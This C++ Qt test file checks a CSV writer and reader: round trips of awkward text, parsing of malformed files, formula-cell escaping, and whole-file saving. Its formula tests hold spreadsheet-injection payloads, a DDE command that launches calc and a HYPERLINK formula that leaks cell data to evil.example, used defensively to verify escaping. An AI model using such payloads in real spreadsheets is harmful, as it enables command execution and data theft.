/*
 * Checks that readCsv takes back what csvText writes, how readCsv treats hand-made files, and that
 * saveFile replaces a file whole or not at all. The round trips write rows with csvText, read them
 * back with readCsv and compare the rows. The reads rows each give a file and what reading it
 * should yield: whether the header was found, the names kept, how many records were unreadable or
 * blank, and the line where an unclosed quote begins. savesWholeFilesOnly uses FileSizeLimit to
 * make a save fail partway through.
 */
#include "csvtable.h"
#include "occasionfixture.h"
#include "savefile.h"
#include "strictwarnings.h"

#include <QFile>
#include <QTemporaryDir>
#include <QTest>
#include <cerrno>
#include <csignal>
#include <cstring>
#include <sys/resource.h>

namespace {

// Lowers this process's file size limit, under which a write past it fails with EFBIG (the signal it
// also raises is ignored meanwhile), and restores both.
class FileSizeLimit
{
public:
    // Lowers only the soft limit and keeps the hard one, which a process may do without privilege.
    explicit FileSizeLimit(rlim_t bytes)
    {
        getrlimit(RLIMIT_FSIZE, &m_old);
        // SIGXFSZ ends the process by default; while it is ignored, a write past the limit fails
        // with EFBIG instead.
        m_oldSignal = std::signal(SIGXFSZ, SIG_IGN);
        const rlimit lowered { bytes, m_old.rlim_max };
        setrlimit(RLIMIT_FSIZE, &lowered);
    }
    ~FileSizeLimit()
    {
        // The limit is raised again before the old handler comes back.
        setrlimit(RLIMIT_FSIZE, &m_old);
        std::signal(SIGXFSZ, m_oldSignal);
    }
    // A copy would restore the limits and the handler a second time.
    FileSizeLimit(const FileSizeLimit&) = delete;
    FileSizeLimit& operator=(const FileSizeLimit&) = delete;

private:
    rlimit m_old {};
    void (*m_oldSignal)(int) = nullptr;
};

} // namespace

class TestCsvTable : public QObject
{
    Q_OBJECT

private slots:
    void init() { failOnUnexpectedWarnings(); }
    void roundTripOfHostileTexts();
    void formulaCells_data();
    void formulaCells();
    void reads_data();
    void reads();
    void savesWholeFilesOnly();
};

void TestCsvTable::roundTripOfHostileTexts()
{
    // Commas, quotes, every kind of line end, spaces at either end, a tab, NUL, a 5000-character
    // field, text beyond ASCII and a byte-order mark at a field's start must all come back
    // unchanged.
    const QList<OccasionRecord> rows = {
        occasion("Ann", "Birthday", "Mar", "14", "1970", "10"),
        occasion("Smith, \"Ben\"", "Wedding, Anniversary", "Jun", "2", "", "7"),
        occasion("line\r\nbreaks\nand\rreturns", "\"", "\"\"", ",", ",\"", "\"x\"y"),
        occasion(" ", "", " leading", "trailing ", "\ttab", ""),
        occasion("Zoë 🎂 ß", "=1+2", "-3", "@here", QString(QChar(0)) + "nul", QString(5000, 'x')),
        occasion("", "", "", "", "", "0"),
        occasion(QChar(0xfeff) + QString("byte order mark"), QString(QChar(0xfeff)), "", "", "", ""),
    };
    const QByteArray text = csvText(rows);
    QVERIFY(text.startsWith("Name,Occasion,Month,Day,Year,Zuduza in\r\nAnn,Birthday,Mar,14,1970,10\r\n"));
    // A field holding a comma or quote is quoted and its quotes doubled: Smith, "Ben" becomes
    // "Smith, ""Ben""".
    QVERIFY(text.contains("\"Smith, \"\"Ben\"\"\",\"Wedding, Anniversary\",Jun,2,,7\r\n"));
    // Spaces at either end force quotes, while a leading tab only gains an apostrophe.
    QVERIFY(text.contains("\" \",,\" leading\",\"trailing \",'\ttab,\r\n"));

    const CsvImport read = readCsv(text);
    QVERIFY(read.hasHeader);
    QCOMPARE(read.skipped.unreadable, 0);
    // Equal rows mean every apostrophe and quote added on the way out was taken off again,
    // including on =1+2, -3 and @here.
    QCOMPARE(read.rows, rows);
}

// A cell a spreadsheet would take for a formula goes out behind one apostrophe and comes back as it
// was; apostrophes the text had of its own survive the round trip.
void TestCsvTable::formulaCells_data()
{
    QTest::addColumn<QString>("text");
    QTest::addColumn<QByteArray>("cell"); // as written to the file

    QTest::newRow("command") << "+1+cmd|' /C calc'!A0" << QByteArray("'+1+cmd|' /C calc'!A0");
    QTest::newRow("link") << "=HYPERLINK(\"http://evil.example/?\"&A3,\"x\")"
                          << QByteArray("\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A3,\"\"x\"\")\"");
    QTest::newRow("minus") << "-2+3" << QByteArray("'-2+3");
    QTest::newRow("at") << "@SUM(A1)" << QByteArray("'@SUM(A1)");
    QTest::newRow("tab") << "\t=1" << QByteArray("'\t=1");
    QTest::newRow("carriage return") << "\r=1" << QByteArray("\"'\r=1\"");
    QTest::newRow("apostrophe already") << "'=1" << QByteArray("''=1");
    QTest::newRow("two apostrophes") << "''-1" << QByteArray("'''-1");
    QTest::newRow("apostrophe before text") << "'Ann" << QByteArray("'Ann");
    QTest::newRow("apostrophe alone") << "'" << QByteArray("'");
    QTest::newRow("formula character inside") << "Ann=Ben" << QByteArray("Ann=Ben");
    QTest::newRow("plain") << "Ann" << QByteArray("Ann");
}

void TestCsvTable::formulaCells()
{
    QFETCH(QString, text);
    QFETCH(QByteArray, cell);

    // The same text goes in the first and the last column, so both ends of a record pass the
    // formula rule.
    const QList<OccasionRecord> rows = { occasion(text, "Birthday", "Mar", "14", "1970", text) };
    const QByteArray file = csvText(rows);
    // Slicing after the first CRLF drops the header; a carriage return also forces quotes, so \r=1
    // is written as "'\r=1".
    QCOMPARE(file.sliced(file.indexOf("\r\n") + 2), cell + ",Birthday,Mar,14,1970," + cell + "\r\n");
    const CsvImport read = readCsv(file);
    QCOMPARE(read.skipped.unreadable, 0);
    QCOMPARE(read.rows, rows);
}

void TestCsvTable::reads_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<bool>("hasHeader");
    QTest::addColumn<QStringList>("names"); // the Name of each row read
    QTest::addColumn<int>("badRows");
    QTest::addColumn<int>("blankRows");
    QTest::addColumn<int>("unclosedQuoteLine");

    const QByteArray header = "Name,Occasion,Month,Day,Year,Zuduza in\r\n";
    // Without a header naming all six columns nothing is read and nothing is counted.
    QTest::newRow("no header") << QByteArray("Ann,Birthday,Mar,14,1970,10\r\n") << false << QStringList {} << 0 << 0
                               << 0;
    QTest::newRow("header with a column missing") << QByteArray("Name,Occasion,Month,Day,Year\r\nAnn,B,Mar,14,1970\r\n")
                                                  << false << QStringList {} << 0 << 0 << 0;
    QTest::newRow("empty file") << QByteArray() << false << QStringList {} << 0 << 0 << 0;
    // The header matches in any case and after a byte-order mark and a leading space; lines may
    // end in LF alone and the last may have no end.
    QTest::newRow("header in other case, byte order mark, LF ends")
        << QByteArray(
               "\xEF\xBB\xBF name,OCCASION,month,day,year,ZUDUZA IN\nAnn,Birthday,Mar,14,1970,10\nBen,B,Jun,2,,0")
        << true << QStringList { "Ann", "Ben" } << 0 << 0 << 0;
    QTest::newRow("rows with too few or too many fields")
        << header + "Ann,Birthday,Mar,14,1970\r\nBen,B,Jun,2,,0,extra\r\nCleo,B,Dec,31,2001,0\r\n"
        << true << QStringList { "Cleo" } << 2 << 0 << 0;
    QTest::newRow("stray quotes") << header
            + "A\"nn,B,Mar,14,1970,10\r\n\"Ben\"x,B,Jun,2,,0\r\nCleo,B,Dec,31,2001,0\r\n"
                                  << true << QStringList { "Cleo" } << 2 << 0 << 0;
    QTest::newRow("a quote that never closes")
        << header + "Ann,B,Mar,14,1970,10\r\n\"Ben,B,Jun,2,,0\r\nCleo,B,Dec,31,2001,0\r\n"
        << true << QStringList { "Ann" } << 1 << 0 << 3;
    // J\xf6rg is not UTF-8 and Ben\xc3 stops inside a character, so both records count as
    // unreadable.
    QTest::newRow("not UTF-8, or cut short")
        << header + "J\xf6rg,B,Mar,14,1970,10\r\nAnn,B,Mar,14,1970,10\r\nBen\xc3,B,Jun,2,,0" << true
        << QStringList { "Ann" } << 2 << 0 << 0;
    QTest::newRow("one apostrophe before a formula character is removed")
        << header + "'=Ann,B,Mar,14,1970,10\r\n''+Ben,B,Jun,2,,0\r\n'Cy,B,Dec,31,2001,0\r\n"
        << true << QStringList { "=Ann", "'+Ben", "'Cy" } << 0 << 0 << 0;
    QTest::newRow("empty records below the table are passed over")
        << header + "Ann,B,Mar,14,1970,10\r\n,,,,,\r\n\r\n,,,,,\r\n"
        << true << QStringList { "Ann" } << 0 << 3 << 0;
    QTest::newRow("blank records are passed over and counted")
        << header + " ,\t, ,,,\r\nAnn,B,Mar,14,1970,10\r\n\" \",,,,,\r\n"
        << true << QStringList { "Ann" } << 0 << 2 << 0;
    QTest::newRow("the line of an unclosed quote, over every kind of line end")
        << header + "\"Ann\nSmith\",B,Mar,14,1970,10\rBen,B,Jun,2,,0\n\n\"Cleo,B,Dec,31,2001,0\r\nDan,B,Jan,1,,0\r\n"
        << true << QStringList { "Ann\nSmith", "Ben" } << 1 << 1 << 6;
    QTest::newRow("a byte order mark only at the file's start: further on it is text")
        << "\xEF\xBB\xBF" + header + "\xEF\xBB\xBF" + "Ann,B,Mar,14,1970,10\r\n"
        << true << QStringList { QChar(0xfeff) + QString("Ann") } << 0 << 0 << 0;
}

void TestCsvTable::reads()
{
    QFETCH(QByteArray, file);
    QFETCH(bool, hasHeader);
    QFETCH(QStringList, names);
    QFETCH(int, badRows);
    QFETCH(int, blankRows);
    QFETCH(int, unclosedQuoteLine);

    const CsvImport read = readCsv(file);
    QCOMPARE(read.hasHeader, hasHeader);
    QStringList readNames;
    for (const OccasionRecord& row : read.rows)
        readNames.append(row.name);
    QCOMPARE(readNames, names);
    QCOMPARE(read.skipped.unreadable, badRows);
    QCOMPARE(read.skipped.blank, blankRows);
    QCOMPARE(read.unclosedQuoteLine, unclosedQuoteLine);
}

void TestCsvTable::savesWholeFilesOnly()
{
    QTemporaryDir dir;
    const QString path = dir.filePath("list.csv");
    QString error;
    QVERIFY(saveFile(path, "first", &error));
    QVERIFY(saveFile(path, "second", &error));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), QByteArray("second"));

    // A folder in the way: the reason comes back and nothing is left beside it.
    QVERIFY(QDir(dir.path()).mkdir("taken"));
    QVERIFY(!saveFile(dir.filePath("taken"), "third", &error));
    QVERIFY(!error.isEmpty());
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files), QStringList { "list.csv" });

    // The disk fills up partway, as a file size limit makes it: the write stops short, and the reason
    // is the system's own, not "Unknown error". The old file stays whole.
    {
        // The limit lasts only for this block, so the checks below read and list files without it.
        const FileSizeLimit limit(4096);
        QVERIFY(!saveFile(path, QByteArray(100000, 'x'), &error));
    }
    // The reason is the system's own message for EFBIG, as saveFile left it in error during the
    // failed save.
    QCOMPARE(error, QString::fromLocal8Bit(std::strerror(EFBIG)));
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files), QStringList { "list.csv" });
    // The old bytes are still there after both the folder case and the failed write.
    QCOMPARE(fileBytes(path), QByteArray("second"));
}

QTEST_GUILESS_MAIN(TestCsvTable)
#include "tst_csvtable.moc"
